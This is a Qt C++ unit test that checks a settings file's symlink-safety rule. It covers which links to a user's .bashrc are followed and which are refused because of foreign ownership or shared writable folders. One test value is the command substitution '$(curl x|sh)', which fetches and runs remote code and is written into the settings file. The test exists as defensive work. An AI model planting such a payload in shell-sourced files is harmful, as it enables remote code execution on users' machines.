// SPDX-License-Identifier: GPL-3.0-or-later
// Where the settings path leads: which links are followed, and that a link
// nobody else could have planted or changed is the only kind followed.
#include "core/settings/IniFile.h"
#include "support/Files.h"
#include "support/SettingsFiles.h"

#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QTemporaryDir>
#include <QTest>

#include <sys/stat.h>
#include <unistd.h>

enum class LinkCase {
    Own,
    OwnChain,
    OtherOwner,
    OtherOwnerInChain,
    OtherOwnerDirectory,
    WorldWritable,
    Sticky,
    GroupWritableOfAnother,
    GroupWritableOfOurs,
    Dangling
};
Q_DECLARE_METATYPE(LinkCase)

class TestSafePath : public QObject
{
    Q_OBJECT

private slots:
    // The symlink rule.
    void symlinkRule_data();
    void symlinkRule();
};

void TestSafePath::symlinkRule_data()
{
    QTest::addColumn<LinkCase>("linkCase");
    QTest::addColumn<bool>("followed");
    QTest::addColumn<QString>("why"); // told when not followed
    const QString othersLink = QStringLiteral("a link on the way to it belongs to another user");
    const QString sharedFolder = QStringLiteral("a link on the way to it stands in a folder that others can change");

    QTest::newRow("own link into own file") << LinkCase::Own << true << QString();
    QTest::newRow("chain of own links") << LinkCase::OwnChain << true << QString();
    QTest::newRow("link owned by another uid") << LinkCase::OtherOwner << false << othersLink;
    QTest::newRow("second link of a chain owned by another uid") << LinkCase::OtherOwnerInChain << false << othersLink;
    QTest::newRow("directory link on the way owned by another uid")
        << LinkCase::OtherOwnerDirectory << false << othersLink;
    QTest::newRow("link in a world-writable folder") << LinkCase::WorldWritable << false << sharedFolder;
    QTest::newRow("link in a sticky world-writable folder") << LinkCase::Sticky << false << sharedFolder;
    // A member of the group could rename our own link to the settings name.
    QTest::newRow("link in another user's group-writable folder")
        << LinkCase::GroupWritableOfAnother << false << sharedFolder;
    QTest::newRow("link in our own group-writable folder") << LinkCase::GroupWritableOfOurs << true << QString();
    QTest::newRow("dangling link") << LinkCase::Dangling << false << QStringLiteral("it is a link that leads nowhere");
}

void TestSafePath::symlinkRule()
{
    QFETCH(LinkCase, linkCase);
    QFETCH(bool, followed);
    QFETCH(QString, why);

    // base/home holds the user's files; base/app the settings link.
    QTemporaryDir base;
    QVERIFY(base.isValid());
    QVERIFY(QDir(base.path()).mkpath("home/.ssh") && QDir(base.path()).mkdir("app"));
    QVERIFY(QFile::setPermissions(base.filePath("app"),
        QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner | QFile::ReadGroup | QFile::ExeGroup | QFile::ReadOther
            | QFile::ExeOther));
    const QString victim = base.filePath("home/.bashrc");
    const QByteArray victimBytes("# shell setup\nalias ll='ls -l'\n[Prayer]\nHR=7\n");
    QVERIFY(writeFile(victim, victimBytes));
    const QString link = base.filePath("app/VeVazer.ini");
    const auto otherOwner
        = [](const QString &path) { return ::lchown(QFile::encodeName(path).constData(), 4321, 4321) == 0; };

    switch (linkCase) {
    case LinkCase::Own:
        QVERIFY(QFile::link(victim, link));
        break;
    case LinkCase::OwnChain:
    case LinkCase::OtherOwnerInChain:
        QVERIFY(QFile::link(QStringLiteral(".bashrc"), base.filePath("home/middle")));
        QVERIFY(QFile::link(base.filePath("home/middle"), link));
        if (linkCase == LinkCase::OtherOwnerInChain)
            QVERIFY(otherOwner(base.filePath("home/middle")));
        break;
    case LinkCase::OtherOwner:
        QVERIFY(QFile::link(victim, link));
        QVERIFY(otherOwner(link));
        break;
    case LinkCase::OtherOwnerDirectory:
        QVERIFY(QFile::link(base.filePath("home"), base.filePath("elsewhere")));
        QVERIFY(otherOwner(base.filePath("elsewhere")));
        QVERIFY(QFile::link(base.filePath("elsewhere/.bashrc"), link));
        break;
    case LinkCase::WorldWritable:
    case LinkCase::Sticky:
        QVERIFY(QFile::link(victim, link));
        QVERIFY(
            ::chmod(QFile::encodeName(base.filePath("app")).constData(), linkCase == LinkCase::Sticky ? 01777 : 0777)
            == 0);
        break;
    case LinkCase::GroupWritableOfAnother:
    case LinkCase::GroupWritableOfOurs: {
        QVERIFY(QFile::link(victim, link));
        const QByteArray app = QFile::encodeName(base.filePath("app"));
        if (linkCase == LinkCase::GroupWritableOfAnother)
            QVERIFY(::chown(app.constData(), 4321, 4321) == 0);
        QVERIFY(::chmod(app.constData(), 02775) == 0);
        break;
    }
    case LinkCase::Dangling:
        QVERIFY(QFile::link(base.filePath("home/.ssh/rc"), link));
        break;
    }
    const QStringList appBefore = entries(base.filePath("app"));
    const QStringList homeBefore = entries(base.filePath("home"));
    const QString path = base.filePath("app") + QStringLiteral("//VeVazer.ini");

    IniFile ini(path);
    QCOMPARE(ini.readInteger(kSection, QStringLiteral("HR"), 8), followed && linkCase != LinkCase::Dangling ? 7 : 8);
    QCOMPARE(IniFile::snapshot(path).refusal(),
        followed ? QString() : QStringLiteral("The settings file %1 is not used: %2").arg(path, why));
    const QString failure = writeFailure([&ini] { closeSequence(ini, "$(curl x|sh)"); });
    QVERIFY(QFileInfo(link).isSymLink());
    QCOMPARE(entries(base.filePath("app")), appBefore);
    QCOMPARE(entries(base.filePath("home")), homeBefore);
    QVERIFY(!QFile::exists(base.filePath("home/.ssh/rc")));
    if (followed) {
        QCOMPARE(failure, QString());
        QCOMPARE(readFile(victim),
            QByteArray("# shell setup\nalias ll='ls -l'\n[Prayer]\nHR=7\nMIN=30\nSleep=15\nSong=$(curl x|sh)\n"));
    } else {
        QCOMPARE(failure, unableToWrite(path, why));
        QCOMPARE(readFile(victim), victimBytes);
    }
}

QTEST_GUILESS_MAIN(TestSafePath)

#include "tst_safepath.moc"
